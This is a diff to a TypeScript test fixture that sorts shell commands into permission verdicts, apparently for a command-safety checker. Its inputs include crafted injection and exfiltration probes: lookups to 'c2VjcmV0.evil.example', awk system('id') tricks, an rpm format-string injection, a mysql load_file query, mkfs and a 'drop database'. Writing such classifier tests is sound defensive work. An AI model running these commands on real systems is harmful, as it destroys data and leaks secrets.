@@ -43,6 +43,7 @@ const verdicts: Record<string, string> = {
     echo | openssl s_client -connect localhost:443 2>/dev/null | openssl x509 -noout -dates
     ip -br a && ss -tlnp 'sport = :443'
     sudo iptables -L -n
+    sudo lsof -i :8080
     docker inspect -f '{{.State.Status}}' web
     docker inspect -f '{{.Name}} {{.RestartCount}}' $(docker ps -aq)
     tar -tzf /var/backups/etc.tar.gz | head
@@ -124,6 +125,8 @@ const verdicts: Record<string, string> = {
     systemctl show 'x -p' demo
     dmidecode -t 11
     kubectl get pods,secrets
+    kubectl get oauthclients
+    mysql -e "select 1 as \"' as \" union select load_file(0x2f78) \" from information_schema.tables as '\""
     kubectl describe pod web
     kubectl get pod web -o yaml
     kubectl get pod web -o jsonpath='{.status.conditions[9]}'
@@ -166,11 +169,15 @@ const verdicts: Record<string, string> = {
     psql -c 'select count(pid) from pg_locks'
     psql -c 'select pid from pg_locks group by pid union select query from pg_stat_activity'
     mysql -P 4000 -e 'select 1'
+    mysql -e 'select mb.gb() from information_schema.tables'
+    mysql -e 'select sum (1) from information_schema.tables'
     pip show --local data.db
     curl -I localhost/cron.php
+    cd /srv/app && sudo curl -I -w '%{json}' localhost
     openssl s_client -connect status.example.com:443 -servername nginx
     openssl s_client -connect status.example.com:443 -servername localhost:52656
     nc -z status.example.com 52217
+    ping -c 1 status.example.com; sleep 17; ping -c 1 status.example.com
     systemctl stop nginx
     systemctl restart nginx && sleep 2 && systemctl status nginx
     command touch /srv/app/notes.txt -v
@@ -225,7 +232,9 @@ const verdicts: Record<string, string> = {
     x=$(cat /etc/hosts); echo $x
     nice "-n 5" touch ls
     rpm -q --qf '%{summary:expand}' x
-    rpm -qf '%(touch x)'`,
+    rpm -qf '%(touch x)'
+    netstat -t
+    findmnt -o TARGET,LABEL`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -299,6 +308,7 @@ const verdicts: Record<string, string> = {
     smartctl -a -d jmb39x,0,force /dev/sda
     df /dev/watchdog
     findmnt -s /dev/watchdog
+    sudo mount -l
     lsof /net/c2VjcmV0.evil.example/x
     touch //c2VjcmV0.evil.example/x
     echo /net/c2VjcmV0.evil.example/*
@@ -319,6 +329,7 @@ const verdicts: Record<string, string> = {
     docker network inspect x/../../containers/web/json
     ip link s eth1 name x
     ip addr show br_netfilter
+    iptables -t nat -L
     pip show --local .bashrc
     mkfs.ext4 /dev/sdb1
     mysql -e "drop database shop"
@@ -359,6 +370,9 @@ const verdicts: Record<string, string> = {
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
     lsof -i :40001,40007
+    lsof -i :40007
+    lsof -i :40007 /srv -n
+    ${'lsof -i :80; lsof -i :22; '.repeat(9)}
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
